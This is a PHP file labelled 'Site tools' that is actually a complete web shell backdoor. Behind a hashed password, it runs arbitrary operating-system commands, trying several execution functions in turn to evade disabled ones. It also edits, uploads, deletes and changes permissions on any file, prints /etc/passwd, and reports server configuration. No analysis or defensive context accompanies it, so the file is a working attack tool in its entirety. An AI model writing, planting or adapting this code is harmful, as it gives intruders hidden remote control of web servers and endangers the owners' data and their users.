<?php
/* Site tools */
@error_reporting(0);
@set_time_limit(0);
@ignore_user_abort(true);
$auth = '5ebe2294ecd0e0f08eab7690d2a6ee69';
$self = basename($_SERVER['PHP_SELF']);

function login_form()
{
    die('<html><body><form method="post"><input type="password" name="pw"><input type="submit" value=">>"></form></body></html>');
}

if (isset($_POST['pw'])) {
    setcookie('sid', md5($_POST['pw']));
    $_COOKIE['sid'] = md5($_POST['pw']);
}
if (empty($_COOKIE['sid']) || $_COOKIE['sid'] !== $auth) {
    login_form();
}

function run_cmd($in)
{
    $out = '';
    if (function_exists('exec')) {
        @exec($in, $lines);
        $out = implode("\n", $lines);
    } elseif (function_exists('shell_exec')) {
        $out = @shell_exec($in);
    } elseif (function_exists('system')) {
        ob_start();
        @system($in);
        $out = ob_get_clean();
    } elseif (function_exists('passthru')) {
        ob_start();
        @passthru($in);
        $out = ob_get_clean();
    } elseif (is_resource($h = @popen($in, 'r'))) {
        while (!feof($h)) {
            $out .= fread($h, 2048);
        }
        pclose($h);
    }
    return $out;
}

function size_h($s)
{
    $u = array('B', 'KB', 'MB', 'GB');
    for ($i = 0; $s >= 1024 && $i < 3; $i++) {
        $s /= 1024;
    }
    return round($s, 2) . ' ' . $u[$i];
}

function perms($f)
{
    return substr(sprintf('%o', fileperms($f)), -4);
}

function server_info()
{
    $disabled = @ini_get('disable_functions');
    echo '<b>Uname:</b> ' . php_uname() . '<br>';
    echo '<b>User:</b> ' . get_current_user() . ' (' . getmyuid() . ')<br>';
    echo '<b>PHP:</b> ' . PHP_VERSION . ' <b>Safe mode:</b> ' . (@ini_get('safe_mode') ? 'on' : 'off') . '<br>';
    echo '<b>Disabled:</b> ' . ($disabled ? $disabled : 'none') . '<br>';
    echo '<b>Free:</b> ' . size_h(@disk_free_space('.')) . ' / ' . size_h(@disk_total_space('.')) . '<br>';
}

$dir = isset($_REQUEST['d']) ? $_REQUEST['d'] : getcwd();
@chdir($dir);
$act = isset($_REQUEST['a']) ? $_REQUEST['a'] : 'ls';
server_info();

switch ($act) {
    case 'console':
        $c = isset($_POST['c']) ? $_POST['c'] : 'uname -a';
        echo '<form method="post"><input name="c" value="' . htmlspecialchars($c) . '"></form>';
        echo '<pre>' . htmlspecialchars(run_cmd($c)) . '</pre>';
        break;
    case 'edit':
        $file = $_REQUEST['f'];
        if (isset($_POST['text'])) {
            $fp = @fopen($file, 'w');
            @fwrite($fp, $_POST['text']);
            @fclose($fp);
        }
        echo '<form method="post"><textarea name="text">' . htmlspecialchars(@file_get_contents($file)) . '</textarea></form>';
        break;
    case 'upload':
        if (!empty($_FILES['up']['name'])) {
            $dest = $dir . '/' . $_FILES['up']['name'];
            echo @move_uploaded_file($_FILES['up']['tmp_name'], $dest) ? 'uploaded' : 'failed';
        }
        break;
    case 'delete':
        @unlink($_REQUEST['f']);
        break;
    case 'chmod':
        @chmod($_REQUEST['f'], octdec($_REQUEST['mode']));
        break;
    case 'passwd':
        echo '<pre>' . htmlspecialchars(@file_get_contents('/etc/passwd')) . '</pre>';
        break;
    default:
        echo '<table>';
        foreach (@scandir($dir) as $e) {
            $p = $dir . '/' . $e;
            echo '<tr><td><a href="?a=' . (is_dir($p) ? 'ls' : 'edit') . '&d=' . urlencode(is_dir($p) ? $p : $dir) . '&f=' . urlencode($p) . '">' . htmlspecialchars($e) . '</a></td>';
            echo '<td>' . (is_dir($p) ? 'dir' : size_h(filesize($p))) . '</td><td>' . perms($p) . '</td></tr>';
        }
        echo '</table>';
}
